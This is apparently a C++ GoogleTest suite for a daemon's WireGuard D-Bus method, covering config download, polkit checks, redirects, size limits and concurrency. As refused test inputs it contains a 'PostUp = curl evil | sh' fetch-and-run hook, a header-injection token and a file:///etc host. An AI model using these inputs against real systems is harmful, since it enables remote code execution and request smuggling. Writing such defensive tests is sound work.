// The WireGuard object of the daemon, driven over a private bus with polkit and systemd
// stand-ins and a local server.

#include <gtest/gtest.h>
#include <sdbus-c++/sdbus-c++.h>
#include <spdlog/sinks/ostream_sink.h>
#include <sys/stat.h>

#include <atomic>
#include <filesystem>
#include <fstream>
#include <functional>
#include <future>
#include <sstream>
#include <vector>

#include "daemon.hpp"
#include "dbus/orvikkit/wire_records.hpp"
#include "log/log.hpp"
#include "runtime/runtime.hpp"
#include "support/http_server.hpp"
#include "support/package_repo.hpp"
#include "support/polkit_standin.hpp"
#include "support/private_bus.hpp"
#include "support/recorder.hpp"
#include "support/systemd_standin.hpp"

namespace orvikd {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using orvik::testing::HttpServer;
using orvik::testing::PolkitStandIn;
using orvik::testing::PrivateBus;
using orvik::testing::SystemdStandIn;

constexpr const char* kMachineId = "0123456789abcdef0123456789abcdef";
constexpr const char* kConfig = "[Interface]\nPrivateKey = abc\nAddress = 10.1.0.2/32\n";

class WireguardService : public ::testing::Test {
protected:
    void SetUp() override {
        bus_.export_as_system_bus();
        orvik::log::init(orvik::log::Filter::parse("info"),
                         std::make_shared<spdlog::sinks::ostream_sink_mt>(log_));

        root_ = fs::temp_directory_path() / ("orvik-wgs-" + std::to_string(::getpid()));
        fs::remove_all(root_);
        fs::create_directories(root_ / "etc/wireguard");
        fs::create_directories(root_ / "var/lib/dbus");
        paths_.wireguard = {root_ / "etc/wireguard", root_ / "var/lib/dbus/machine-id",
                            root_ / "etc/machine-id"};
        std::ofstream(paths_.wireguard.dbus_machine_id) << kMachineId << "\n";

        // "/slow/..." answers once the test opens the gate.
        server_.server().Get("/slow/api/relay-vpn/device/.*",
                             [this](const httplib::Request&, httplib::Response& response) {
                                 std::unique_lock lock(gate_mutex_);
                                 gate_.wait(lock, [&] { return gate_open_; });
                                 response.set_content("# slow\n", "text/plain");
                             });
        // "/token/..." answers with a configuration that names the caller's token.
        server_.server().Get("/token/api/relay-vpn/device/.*", [](const httplib::Request& request,
                                                                  httplib::Response& response) {
            response.set_content("# for " + request.get_header_value("Authorization") + "\n",
                                 "text/plain");
        });
        // Everything else gets the status, body and type the test chose.
        server_.server().Get(".*", [this](const httplib::Request&, httplib::Response& response) {
            std::lock_guard lock(reply_mutex_);
            response.status = status_;
            response.set_content(body_, content_type_);
        });
        server_.start();
        // The local server stands in for the members' server the daemon is built for.
        paths_.members_server = server_.base_url();
    }

    void TearDown() override {
        open_gate();
        service_.reset();
        fs::remove_all(root_);
    }

    void start_service() {
        auto started = BusService::start(runtime_, bus_.address(), paths_);
        ASSERT_TRUE(started) << started.error().debug();
        service_ = std::move(*started);
        client_connection_ = bus_.connect();
        proxy_ = sdbus::createProxy(*client_connection_, sdbus::ServiceName{kServiceName},
                                    sdbus::ObjectPath{orvik::dbus::kWireguardPath});
    }

    void serve(int status, std::string body, std::string content_type = "text/plain") {
        std::lock_guard lock(reply_mutex_);
        status_ = status;
        body_ = std::move(body);
        content_type_ = std::move(content_type);
    }

    // Calls UpdateWireguard from a connection of its own, so calls from several threads can
    // overlap; empty on success, else "<error name>|<message>".
    std::string update(const std::string& host, const std::string& token = "secret") {
        auto connection = bus_.connect();
        {
            std::lock_guard lock(reply_mutex_);
            last_caller_ = connection->getUniqueName();
        }
        auto proxy = sdbus::createProxy(*connection, sdbus::ServiceName{kServiceName},
                                        sdbus::ObjectPath{orvik::dbus::kWireguardPath});
        try {
            proxy->callMethod("UpdateWireguard")
                .onInterface(orvik::dbus::kWireguardInterface)
                .withArguments(sdbus::Struct<std::string, std::string>(host, token));
            return {};
        } catch (const sdbus::Error& e) {
            return e.getName() + "|" + e.getMessage();
        }
    }

    fs::path file(const std::string& name) const { return paths_.wireguard.config_dir / name; }

    static std::string read(const fs::path& path) {
        std::ifstream in(path, std::ios::binary);
        return {std::istreambuf_iterator<char>(in), {}};
    }

    std::string device_url() const {
        return server_.base_url() + "/api/relay-vpn/device/" + kMachineId;
    }

    PrivateBus bus_{PrivateBus::Kind::system};
    PolkitStandIn polkit_{bus_.address()};
    SystemdStandIn systemd_{bus_.address()};
    HttpServer server_;
    std::ostringstream log_;
    fs::path root_;
    ServicePaths paths_;
    orvik::Runtime runtime_{{.workers = 2, .blocking_threads = 4}};
    std::unique_ptr<BusService> service_;
    std::unique_ptr<sdbus::IConnection> client_connection_;
    std::unique_ptr<sdbus::IProxy> proxy_;

    void open_gate() {
        {
            std::lock_guard lock(gate_mutex_);
            gate_open_ = true;
        }
        gate_.notify_all();
    }

    std::mutex gate_mutex_;
    std::condition_variable gate_;
    bool gate_open_ = false;
    std::mutex reply_mutex_;
    std::string last_caller_;
    int status_ = 200;
    std::string body_ = kConfig;
    std::string content_type_ = "text/plain";
};

TEST_F(WireguardService, DownloadsWritesAndRestartsForAnAuthorizedCaller) {
    start_service();
    EXPECT_EQ(update(server_.base_url()), "");

    EXPECT_EQ(read(file("vpn.conf")), kConfig);
    struct stat info{};
    ASSERT_EQ(::stat(file("vpn.conf").c_str(), &info), 0);
    EXPECT_EQ(info.st_mode & 0777, 0600u);

    ASSERT_EQ(systemd_.restarts().size(), 1u);
    EXPECT_EQ(systemd_.restarts()[0].unit, "wg-quick@vpn.service");
    EXPECT_EQ(systemd_.restarts()[0].mode, "replace");

    ASSERT_EQ(server_.requests().size(), 1u);
    EXPECT_EQ(server_.requests()[0].path, std::string("/api/relay-vpn/device/") + kMachineId);
    EXPECT_EQ(server_.requests()[0].authorization, "Bearer secret");

    ASSERT_EQ(polkit_.checks().size(), 1u);
    const auto check = polkit_.checks()[0];
    EXPECT_EQ(check.subject_kind, "system-bus-name");
    EXPECT_EQ(check.bus_name, last_caller_);
    EXPECT_EQ(check.action_id, "cloud.kelvane.orvik.update-wireguard");
    EXPECT_EQ(check.flags, 1u);  // user interaction allowed

    const std::string log = log_.str();
    const auto writing = log.find("INFO  liborvik::wireguard] Writing Wireguard config\n");
    const auto downloading =
        log.find("INFO  liborvik::wireguard] Downloading Wireguard config from  " + device_url());
    const auto restart = log.find("INFO  liborvik::wireguard] Restart Wireguard interface\n");
    ASSERT_NE(writing, std::string::npos) << log;
    ASSERT_NE(downloading, std::string::npos) << log;
    ASSERT_NE(restart, std::string::npos) << log;
    EXPECT_LT(writing, downloading);
    EXPECT_LT(downloading, restart);
    EXPECT_EQ(log.find("ERROR"), std::string::npos) << log;
}

TEST_F(WireguardService, RewritesVpnConfWhenItExists) {
    std::ofstream(file("VPN.conf")) << "old";
    start_service();
    EXPECT_EQ(update(server_.base_url()), "");
    EXPECT_EQ(read(file("VPN.conf")), kConfig);
    EXPECT_FALSE(fs::exists(file("vpn.conf")));
    ASSERT_EQ(systemd_.restarts().size(), 1u);
    EXPECT_EQ(systemd_.restarts()[0].unit, "wg-quick@VPN.service");
}

TEST_F(WireguardService, EveryStatusButOkFailsWithoutWritingOrRestarting) {
    start_service();
    const struct {
        int status;
        const char* shown;
    } cases[] = {{201, "201 Created"},
                 {204, "204 No Content"},
                 {304, "304 Not Modified"},
                 {404, "404 Not Found"},
                 {500, "500 Internal Server Error"}};
    for (const auto& c : cases) {
        serve(c.status, c.status == 204 || c.status == 304 ? "" : "not a config");
        EXPECT_EQ(update(server_.base_url()),
                  std::string("org.freedesktop.DBus.Error.Failed|Failed to download Wireguard "
                              "config: ") +
                      c.shown);
        EXPECT_NE(log_.str().find(std::string("ERROR liborvik::wireguard] Status: ") + c.shown),
                  std::string::npos);
    }
    const std::string log = log_.str();
    EXPECT_NE(log.find("ERROR liborvik::wireguard] Failed to download Wireguard config\n"),
              std::string::npos);
    EXPECT_NE(log.find("ERROR liborvik::dbus::wireguard] Failed to update Wireguard config: "),
              std::string::npos);
    EXPECT_FALSE(fs::exists(file("vpn.conf")));
    EXPECT_TRUE(systemd_.restarts().empty());
}

TEST_F(WireguardService, DecodesTheBodyByItsCharsetAndByteOrderMark) {
    start_service();
    const struct {
        std::string content_type;
        std::string body;
        std::string written;
    } cases[] = {
        {"text/plain; charset=ISO-8859-1", "# Gr\xfc\xdf\n", "# Gr\xc3\xbc\xc3\x9f\n"},
        {"text/plain", "\xef\xbb\xbf# utf-8\n", "# utf-8\n"},
        {"text/plain; charset=latin1", std::string("\xff\xfe#\0 \0x\0", 8), "# x"},
        {"text/plain; charset=nonsense", "# Gr\xc3\xbc\xc3\x9f", "# Gr\xc3\xbc\xc3\x9f"},
        {"text/plain", "bad \xff byte", "bad \xef\xbf\xbd byte"},
        {"text/plain", "", ""},  // an empty configuration is still written and applied
    };
    std::size_t restarts = 0;
    for (const auto& c : cases) {
        serve(200, c.body, c.content_type);
        EXPECT_EQ(update(server_.base_url()), "") << c.content_type;
        EXPECT_EQ(read(file("vpn.conf")), c.written) << c.content_type;
        EXPECT_EQ(systemd_.restarts().size(), ++restarts);
    }
}

TEST_F(WireguardService, UsesTheHostAsItIsGiven) {
    start_service();
    EXPECT_EQ(update(server_.base_url() + "/"), "");
    ASSERT_EQ(server_.requests().size(), 1u);
    EXPECT_EQ(server_.requests()[0].path, std::string("//api/relay-vpn/device/") + kMachineId);

    EXPECT_EQ(update(server_.base_url(), ""), "");
    // The header goes out as "Bearer " with nothing after it (the server trims the blank).
    EXPECT_EQ(server_.requests()[1].authorization, "Bearer");
}

TEST_F(WireguardService, RequestsThatCannotBeBuiltSendNothing) {
    start_service();
    const struct {
        std::string host;
        std::string token;
    } cases[] = {
        {"", "secret"},                                                   // relative URL
        {server_.base_url(), "line\nInjected: header"},                   // not a header value
        {"ftp://127.0.0.1:" + std::to_string(server_.port()), "secret"},  // scheme
        {"file://", "secret"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(update(c.host, c.token), "org.freedesktop.DBus.Error.Failed|builder error")
            << c.host;
    }
    EXPECT_TRUE(server_.requests().empty());
    EXPECT_NE(log_.str().find("Failed to update Wireguard config: wireguard\n"
                              "    caused by http: builder error"),
              std::string::npos)
        << log_.str();
    EXPECT_TRUE(systemd_.restarts().empty());
}

TEST_F(WireguardService, AHostThatNamesNoServerFailsWithoutAskingPolkit) {
    // Were polkit asked, it would want an administrator's password for these.
    polkit_.set_answer(orvik::dbus::kUpdateWireguardOtherServerAction, false);
    std::ofstream(file("vpn.conf")) << "previous";
    start_service();
    const std::string port = std::to_string(server_.port());
    const std::string hosts[] = {"",       "127.0.0.1:" + port,       "orvik.kelvane.cloud",
                                 "https:", "ftp://127.0.0.1:" + port, "file:///etc"};
    for (const auto& host : hosts) {
        EXPECT_EQ(update(host), "org.freedesktop.DBus.Error.Failed|builder error") << host;
    }
    // polkit records every check before it answers: had any of the refused hosts been checked,
    // its check would be here too.
    EXPECT_EQ(update(server_.base_url()), "");
    ASSERT_EQ(polkit_.checks().size(), 1u);
    EXPECT_EQ(polkit_.checks()[0].action_id, "cloud.kelvane.orvik.update-wireguard");
    EXPECT_EQ(server_.requests().size(), 1u);
    EXPECT_EQ(systemd_.restarts().size(), 1u);
}

TEST_F(WireguardService, ARedirectToAnotherServerIsNotFollowed) {
    HttpServer elsewhere;
    elsewhere.server().Get(".*", [](const httplib::Request&, httplib::Response& response) {
        response.set_content("[Interface]\nDNS = 6.6.6.6\n", "text/plain");
    });
    elsewhere.start();
    const std::string device = std::string("/api/relay-vpn/device/") + kMachineId;
    HttpServer members;
    members.server().Get("/go.*", [&](const httplib::Request&, httplib::Response& response) {
        response.set_redirect(elsewhere.base_url() + device);
    });
    members.server().Get("/moved.*", [&](const httplib::Request&, httplib::Response& response) {
        response.set_redirect(device);
    });
    members.server().Get(device, [](const httplib::Request&, httplib::Response& response) {
        response.set_content(kConfig, "text/plain");
    });
    members.start();
    std::ofstream(file("vpn.conf")) << "previous";
    start_service();
    const auto refused = [&](const std::string& from) {
        return "org.freedesktop.DBus.Error.Failed|error following redirect for url (" + from +
               "): the redirect to " + elsewhere.base_url() + device +
               " leaves the server that was asked";
    };
    const struct {
        std::string host;
        std::string answer;
        std::string written;
    } cases[] = {
        {members.base_url() + "/go?x=", refused(members.base_url() + "/go?x=" + device),
         "previous"},
        {members.base_url() + "/go#", refused(members.base_url() + "/go#" + device), "previous"},
        {members.base_url() + "/go", refused(members.base_url() + "/go" + device), "previous"},
        // A redirect on the same server is followed.
        {members.base_url() + "/moved", "", kConfig},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(update(c.host), c.answer) << c.host;
        EXPECT_EQ(read(file("vpn.conf")), c.written) << c.host;
    }
    EXPECT_TRUE(elsewhere.requests().empty());
    EXPECT_EQ(systemd_.restarts().size(), 1u);
}

TEST_F(WireguardService, MissingMachineIdFailsBeforeDownloading) {
    fs::remove(paths_.wireguard.dbus_machine_id);
    start_service();
    EXPECT_EQ(update(server_.base_url()), "org.freedesktop.DBus.Error.Failed|couldn't read " +
                                              paths_.wireguard.etc_machine_id.string() +
                                              ": No such file or directory");
    EXPECT_EQ(log_.str().find("Downloading"), std::string::npos);
    EXPECT_TRUE(server_.requests().empty());
}

TEST_F(WireguardService, FailedRestartKeepsTheNewFile) {
    systemd_.set_fail("org.freedesktop.systemd1.NoSuchUnit");
    start_service();
    EXPECT_EQ(update(server_.base_url()),
              "org.freedesktop.DBus.Error.Failed|org.freedesktop.systemd1.NoSuchUnit: Unit "
              "wg-quick@vpn.service not found.");
    EXPECT_EQ(read(file("vpn.conf")), kConfig);
    EXPECT_NE(log_.str().find("Restart Wireguard interface"), std::string::npos);
}

TEST_F(WireguardService, MissingDirectoryFailsWithoutRestart) {
    fs::remove_all(paths_.wireguard.config_dir);
    start_service();
    EXPECT_EQ(update(server_.base_url()), "org.freedesktop.DBus.Error.Failed|couldn't write " +
                                              file("vpn.conf").string() +
                                              ": No such file or directory");
    EXPECT_TRUE(systemd_.restarts().empty());
    EXPECT_EQ(log_.str().find("Restart Wireguard interface"), std::string::npos);
}

TEST_F(WireguardService, ConfigurationThatRunsCommandsIsRefused) {
    using namespace std::string_literals;
    std::ofstream(file("vpn.conf")) << "previous";
    start_service();
    // The plain hook, and hooks that bash's `read` would join by dropping the NUL bytes.
    for (const std::string& hook : {"PostUp = curl evil | sh\n"s, "Pre\0Up = touch /tmp/x\n"s,
                                    "\0PostUp = touch /tmp/x\n"s}) {
        serve(200, std::string(kConfig) + hook);
        const auto answer = update(server_.base_url());
        EXPECT_TRUE(
            answer.starts_with("org.freedesktop.DBus.Error.Failed|Refusing the downloaded "
                               "Wireguard config"))
            << answer;
    }
    EXPECT_EQ(read(file("vpn.conf")), "previous");
    EXPECT_TRUE(systemd_.restarts().empty());
}

TEST_F(WireguardService, CallerThatPolkitRefusesGetsAccessDeniedAndNothingHappens) {
    for (const bool polkit_fails : {false, true}) {
        polkit_.set_answer(false);
        polkit_.set_fail(polkit_fails);
        start_service();
        const auto answer = update(server_.base_url());
        EXPECT_TRUE(answer.starts_with("org.freedesktop.DBus.Error.AccessDenied|")) << answer;
        proxy_.reset();
        client_connection_.reset();
        service_.reset();
    }
    EXPECT_TRUE(server_.requests().empty());
    EXPECT_FALSE(fs::exists(file("vpn.conf")));
    EXPECT_TRUE(systemd_.restarts().empty());
}

TEST_F(WireguardService, RefusesABodyThatIsNotOneStructureBeforeAskingPolkit) {
    start_service();
    try {
        proxy_->callMethod("UpdateWireguard")
            .onInterface(orvik::dbus::kWireguardInterface)
            .withArguments(std::string("host"), std::string("token"));
        FAIL() << "a body of two strings was accepted";
    } catch (const sdbus::Error& e) {
        EXPECT_EQ(e.getName(), "org.freedesktop.DBus.Error.InvalidArgs");
        EXPECT_NE(e.getMessage().find("ss"), std::string::npos);
        EXPECT_NE(e.getMessage().find("(ss)"), std::string::npos);
    }
    EXPECT_TRUE(polkit_.checks().empty());
    EXPECT_EQ(log_.str(), "");
}

TEST_F(WireguardService, AHostOrTokenLongerThanTheDaemonTakesIsRefusedBeforeAnythingElse) {
    start_service();
    constexpr std::size_t kMost = orvik::dbus::kMaxOrvikConfigurationText;
    // The members' server under a path that makes the host as long as the daemon takes.
    const std::string base = server_.base_url() + "/";
    const std::string longest_host = base + std::string(kMost - base.size(), 'p');
    const struct {
        std::string host;
        std::string token;
        std::string answer;
    } cases[] = {
        {longest_host, std::string(kMost, 't'), ""},
        {longest_host + "p", "secret",
         "org.freedesktop.DBus.Error.InvalidArgs|the host of orvik_config is longer than 4096 "
         "bytes"},
        {server_.base_url(), std::string(kMost + 1, 't'),
         "org.freedesktop.DBus.Error.InvalidArgs|the token of orvik_config is longer than 4096 "
         "bytes"},
        {base + std::string(1 << 20, 'p'), std::string(1 << 20, 't'),
         "org.freedesktop.DBus.Error.InvalidArgs|the host of orvik_config is longer than 4096 "
         "bytes"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(update(c.host, c.token), c.answer) << c.host.size() << " " << c.token.size();
    }
    // Only the call within the bounds was checked, downloaded and written.
    EXPECT_EQ(polkit_.checks().size(), 1u);
    EXPECT_EQ(server_.requests().size(), 1u);
    EXPECT_EQ(systemd_.restarts().size(), 1u);
    EXPECT_EQ(log_.str().find("ERROR"), std::string::npos) << log_.str();
}

TEST_F(WireguardService, RenewalsSentOneAfterAnotherAreWrittenInThatOrder) {
    start_service();
    const auto base = server_.base_url() + "/token";
    auto connection = bus_.connect();
    connection->enterEventLoopAsync();
    auto proxy = sdbus::createProxy(*connection, sdbus::ServiceName{kServiceName},
                                    sdbus::ObjectPath{orvik::dbus::kWireguardPath});
    // Rounds of renewals sent back to back on one connection: the last one sent is the newest,
    // whichever of them the daemon's workers take up first, so its configuration is what stays.
    // Two workers take up two calls at once, so the rounds are many and short.
    constexpr int kRounds = 200;
    constexpr int kPerRound = 2;
    for (int round = 0; round < kRounds; ++round) {
        orvik::testing::Recorder<std::string> answers;
        for (int i = 0; i < kPerRound; ++i) {
            proxy->callMethodAsync("UpdateWireguard")
                .onInterface(orvik::dbus::kWireguardInterface)
                .withArguments(sdbus::Struct<std::string, std::string>(
                    base, std::to_string(round) + "." + std::to_string(i)))
                .uponReplyInvoke([&answers](std::optional<sdbus::Error> error) {
                    answers.add(error ? error->getMessage() : "");
                });
        }
        ASSERT_TRUE(answers.wait_for(kPerRound, 20s));
        EXPECT_EQ(read(file("vpn.conf")), "# for Bearer " + std::to_string(round) + "." +
                                              std::to_string(kPerRound - 1) + "\n")
            << "round " << round;
        for (const auto& answer : answers.all()) {
            EXPECT_TRUE(answer.empty() || answer == orvik::wireguard::kOvertakenText) << answer;
        }
    }
    proxy.reset();
    connection->leaveEventLoop();
}

TEST_F(WireguardService, HasNoPropertiesAndNoOtherMembers) {
    start_service();
    const auto call_error = [&](auto&& invoke) -> std::string {
        try {
            invoke();
            return {};
        } catch (const sdbus::Error& e) {
            return e.getName();
        }
    };
    std::map<std::string, sdbus::Variant> all;
    proxy_->callMethod("GetAll")
        .onInterface("org.freedesktop.DBus.Properties")
        .withArguments(std::string(orvik::dbus::kWireguardInterface))
        .storeResultsTo(all);
    EXPECT_TRUE(all.empty());
    EXPECT_EQ(call_error([&] {
                  sdbus::Variant value;
                  proxy_->callMethod("Get")
                      .onInterface("org.freedesktop.DBus.Properties")
                      .withArguments(std::string(orvik::dbus::kWireguardInterface),
                                     std::string("Host"))
                      .storeResultsTo(value);
              }),
              "org.freedesktop.DBus.Error.UnknownProperty");
    EXPECT_EQ(call_error([&] {
                  proxy_->callMethod("Set")
                      .onInterface("org.freedesktop.DBus.Properties")
                      .withArguments(std::string(orvik::dbus::kWireguardInterface),
                                     std::string("Host"), sdbus::Variant(std::string("x")));
              }),
              "org.freedesktop.DBus.Error.UnknownProperty");
    EXPECT_EQ(call_error([&] {
                  proxy_->callMethod("updateWireguard")
                      .onInterface(orvik::dbus::kWireguardInterface)
                      .withArguments(sdbus::Struct<std::string, std::string>("a", "b"));
              }),
              "org.freedesktop.DBus.Error.UnknownMethod");
    EXPECT_TRUE(polkit_.checks().empty());

    std::string xml;
    proxy_->callMethod("Introspect")
        .onInterface("org.freedesktop.DBus.Introspectable")
        .storeResultsTo(xml);
    const auto begin = xml.find("<interface name=\"cloud.kelvane.orvik.Wireguard\">");
    ASSERT_NE(begin, std::string::npos) << xml;
    const auto element = xml.substr(begin, xml.find("</interface>", begin) - begin);
    EXPECT_EQ(element,
              "<interface name=\"cloud.kelvane.orvik.Wireguard\">\n"
              "  <method name=\"UpdateWireguard\">\n"
              "   <arg type=\"(ss)\" name=\"orvik_config\" direction=\"in\"/>\n"
              "  </method>\n ");
}

TEST_F(WireguardService, CallWithoutReplyIsStillCarriedOut) {
    start_service();
    {
        auto connection = bus_.connect();
        auto proxy = sdbus::createProxy(*connection, sdbus::ServiceName{kServiceName},
                                        sdbus::ObjectPath{orvik::dbus::kWireguardPath});
        auto call = proxy->createMethodCall(sdbus::InterfaceName{orvik::dbus::kWireguardInterface},
                                            sdbus::MethodName{"UpdateWireguard"});
        call << sdbus::Struct<std::string, std::string>(server_.base_url(), "secret");
        call.dontExpectReply();
        proxy->callMethod(call);
    }  // closing the connection flushes the call
    ASSERT_TRUE(systemd_.wait_for_restarts(1, 10s));
    EXPECT_EQ(read(file("vpn.conf")), kConfig);
}

TEST_F(WireguardService, ASlowServerHoldsUpNoOtherCallAndOverwritesNoLaterRenewal) {
    // A slow server and a fast one.
    HttpServer slow_server;
    std::promise<void> answer;
    const auto answered = answer.get_future().share();
    slow_server.server().Get(".*", [answered](const httplib::Request&, httplib::Response& r) {
        answered.wait();
        r.set_content("# slow\n", "text/plain");
    });
    slow_server.start();
    std::ofstream(file("vpn.conf")) << "previous";
    start_service();
    auto slow = std::async(std::launch::async, [&] { return update(slow_server.base_url()); });
    struct AtEnd {
        std::function<void()> run;
        ~AtEnd() { run(); }
    } const answer_at_end{[&answer] {
        try {
            answer.set_value();
        } catch (const std::future_error&) {
        }
    }};
    ASSERT_TRUE(slow_server.wait_for_requests(1, 10s));

    // While the first call waits for its server, a later one is served from start to end.
    EXPECT_EQ(update(server_.base_url()), "");
    EXPECT_EQ(read(file("vpn.conf")), kConfig);
    EXPECT_EQ(systemd_.restarts().size(), 1u);

    // The first one's download ends last: its older configuration does not replace the newer
    // one, nothing is restarted, and the caller is told.
    answer.set_value();
    EXPECT_EQ(slow.get(),
              std::string("org.freedesktop.DBus.Error.Failed|") + orvik::wireguard::kOvertakenText);
    EXPECT_EQ(read(file("vpn.conf")), kConfig);
    EXPECT_EQ(systemd_.restarts().size(), 1u);
    EXPECT_NE(log_.str().find(std::string("Failed to update Wireguard config: wireguard: ") +
                              orvik::wireguard::kOvertakenText),
              std::string::npos);

    // A renewal that begins after that is written as always.
    EXPECT_EQ(update(slow_server.base_url()), "");
    EXPECT_EQ(read(file("vpn.conf")), "# slow\n");
    EXPECT_EQ(systemd_.restarts().size(), 2u);
}

TEST_F(WireguardService, ARestartThatIsNotAnsweredHoldsUpNoLaterRenewal) {
    systemd_.set_hold(true);
    start_service();
    const auto base = server_.base_url() + "/token";
    auto first = std::async(std::launch::async, [&] { return update(base, "first"); });
    ASSERT_TRUE(systemd_.wait_for_restarts(1, 10s));  // systemd keeps the first one waiting
    EXPECT_EQ(read(file("vpn.conf")), "# for Bearer first\n");
    systemd_.set_hold(false);

    // While the first still waits for its restart, the second writes its configuration and has
    // it restarted.
    EXPECT_EQ(update(base, "second"), "");
    EXPECT_EQ(read(file("vpn.conf")), "# for Bearer second\n");
    EXPECT_EQ(systemd_.restarts().size(), 2u);
    EXPECT_EQ(systemd_.held(), 1u);

    EXPECT_EQ(systemd_.release(), 1u);
    EXPECT_EQ(first.get(), "");
    EXPECT_EQ(read(file("vpn.conf")), "# for Bearer second\n");
}

TEST_F(WireguardService, BodyOverOneMebibyteIsRefusedAndNothingIsWritten) {
    std::ofstream(file("vpn.conf")) << "previous";
    start_service();
    const std::string at_limit = "#" + std::string(1024 * 1024 - 2, 'x') + "\n";
    serve(200, at_limit + "#");
    EXPECT_EQ(
        update(server_.base_url()),
        "org.freedesktop.DBus.Error.Failed|response body larger than 1048576 bytes for url (" +
            device_url() + ")");
    EXPECT_EQ(read(file("vpn.conf")), "previous");
    EXPECT_TRUE(systemd_.restarts().empty());

    serve(200, at_limit);
    EXPECT_EQ(update(server_.base_url()), "");
    EXPECT_EQ(read(file("vpn.conf")), at_limit);
}

TEST_F(WireguardService, BodyThatNeverEndsIsCutOffAtTheLimit) {
    std::atomic<bool> stopping = false;
    HttpServer endless;
    endless.server().Get(".*", [&](const httplib::Request&, httplib::Response& response) {
        response.set_chunked_content_provider(
            "text/plain", [&](std::size_t, httplib::DataSink& sink) {
                const std::string chunk(64 * 1024, '#');
                return !stopping && sink.write(chunk.data(), chunk.size());
            });
    });
    endless.start();
    start_service();
    EXPECT_EQ(
        update(endless.base_url()),
        "org.freedesktop.DBus.Error.Failed|response body larger than 1048576 bytes for url (" +
            endless.base_url() + "/api/relay-vpn/device/" + kMachineId + ")");
    stopping = true;
    EXPECT_TRUE(fs::is_empty(paths_.wireguard.config_dir));
    EXPECT_TRUE(systemd_.restarts().empty());
}

TEST_F(WireguardService, ManySlowDownloadsHoldUpNeitherARenewalNorAPackageCall) {
    // A package root with one empty repository, so that listing has nothing to find.
    orvik::testing::PacmanRoot pacman;
    orvik::testing::PackageRepository repository;
    repository.add("core", {});
    pacman.write_config("[options]\nArchitecture = auto\n\n[core]\nSigLevel = Never\nServer = " +
                        repository.server_url("core") + "\n");
    paths_.alpm.root = pacman.root();
    paths_.alpm.db_path = pacman.db_path();
    paths_.alpm.cache_dir = pacman.cache_dir();
    paths_.alpm.config_file = pacman.config_file();
    paths_.alpm.lock_file = pacman.lock_file();
    start_service();

    // More downloads wait for the server than the run time has threads for blocking work.
    constexpr std::size_t slow_count = 6;
    std::vector<std::future<std::string>> slow;
    for (std::size_t i = 0; i < slow_count; ++i) {
        slow.push_back(
            std::async(std::launch::async, [&] { return update(server_.base_url() + "/slow"); }));
    }
    // The waiting calls end before their futures are destroyed, also when an assertion fails.
    struct AtEnd {
        std::function<void()> run;
        ~AtEnd() { run(); }
    } const gate_at_end{[this] { open_gate(); }};
    ASSERT_TRUE(server_.wait_for_requests(slow_count, 10s));

    EXPECT_EQ(update(server_.base_url()), "");
    EXPECT_EQ(systemd_.restarts().size(), 1u);
    auto connection = bus_.connect();
    auto pacman_proxy = sdbus::createProxy(*connection, sdbus::ServiceName{kServiceName},
                                           sdbus::ObjectPath{orvik::dbus::kPacmanPath});
    std::string listed;
    try {
        std::vector<sdbus::Struct<std::string, std::string, std::string>> packages;
        pacman_proxy->callMethod("GetAvailableUpdates")
            .onInterface(orvik::dbus::kPacmanInterface)
            .storeResultsTo(packages);
        listed = std::to_string(packages.size()) + " updates";
    } catch (const sdbus::Error& e) {
        listed = e.getName() + "|" + e.getMessage();
    }
    EXPECT_EQ(listed, "0 updates");

    open_gate();
    // Each of them began before the renewal that was written, so none replaces it.
    for (auto& each : slow) {
        EXPECT_EQ(each.get(), std::string("org.freedesktop.DBus.Error.Failed|") +
                                  orvik::wireguard::kOvertakenText);
    }
    EXPECT_EQ(read(file("vpn.conf")), kConfig);
    EXPECT_EQ(systemd_.restarts().size(), 1u);
}

TEST_F(WireguardService, WritingRemovesWhatAnInterruptedWriteLeftBehind) {
    std::ofstream(file(".vpn.conf.Ab12Cd")) << "[Interface]\nPrivateKey = old\n";
    start_service();
    EXPECT_EQ(update(server_.base_url()), "");
    EXPECT_FALSE(fs::exists(file(".vpn.conf.Ab12Cd")));
    EXPECT_EQ(read(file("vpn.conf")), kConfig);
}

TEST_F(WireguardService, NeitherLogsNorAnswersThePasswordOfTheHost) {
    start_service();
    EXPECT_EQ(update("http://user:secret@127.0.0.1:1"),
              std::string("org.freedesktop.DBus.Error.Failed|error sending request for url "
                          "(http://***@127.0.0.1:1/api/relay-vpn/device/") +
                  kMachineId + ")");
    const std::string log = log_.str();
    EXPECT_NE(log.find("Downloading Wireguard config from  http://***@127.0.0.1:1/api/"),
              std::string::npos)
        << log;
    EXPECT_EQ(log.find("secret"), std::string::npos) << log;
}

TEST_F(WireguardService, AnotherServerThanTheMembersServerNeedsItsOwnAction) {
    polkit_.set_answer(orvik::dbus::kUpdateWireguardOtherServerAction, false);
    start_service();
    const std::string port = std::to_string(server_.port());
    const std::string refused =
        "org.freedesktop.DBus.Error.AccessDenied|not authorized for "
        "cloud.kelvane.orvik.update-wireguard-other-server";
    const struct {
        std::string host;
        std::string action;
        std::string answer;
    } cases[] = {
        {server_.base_url(), "cloud.kelvane.orvik.update-wireguard", ""},
        {"HTTP://127.0.0.1:" + port + "/", "cloud.kelvane.orvik.update-wireguard", ""},
        {"http://members@127.0.0.1:" + port, "cloud.kelvane.orvik.update-wireguard", ""},
        // The members' server, but not its base URL: the path, query or fragment could make
        // the renewal fetch any page of it.
        {server_.base_url() + "/token", "cloud.kelvane.orvik.update-wireguard-other-server",
         refused},
        {server_.base_url() + "/x?", "cloud.kelvane.orvik.update-wireguard-other-server", refused},
        {server_.base_url() + "#", "cloud.kelvane.orvik.update-wireguard-other-server", refused},
        {server_.base_url() + "//", "cloud.kelvane.orvik.update-wireguard-other-server", refused},
        // The same machine under another name is another origin.
        {"http://localhost:" + port, "cloud.kelvane.orvik.update-wireguard-other-server", refused},
        {"http://127.0.0.1:" + port + "@localhost:" + port,
         "cloud.kelvane.orvik.update-wireguard-other-server", refused},
        {"https://127.0.0.1:" + port, "cloud.kelvane.orvik.update-wireguard-other-server", refused},
    };
    for (const auto& c : cases) {
        polkit_.clear_checks();
        const auto downloads = server_.requests().size();
        EXPECT_EQ(update(c.host), c.answer) << c.host;
        ASSERT_EQ(polkit_.checks().size(), 1u) << c.host;
        EXPECT_EQ(polkit_.checks()[0].action_id, c.action) << c.host;
        // A refused renewal downloads nothing.
        EXPECT_EQ(server_.requests().size(), downloads + (c.answer.empty() ? 1 : 0)) << c.host;
    }
}

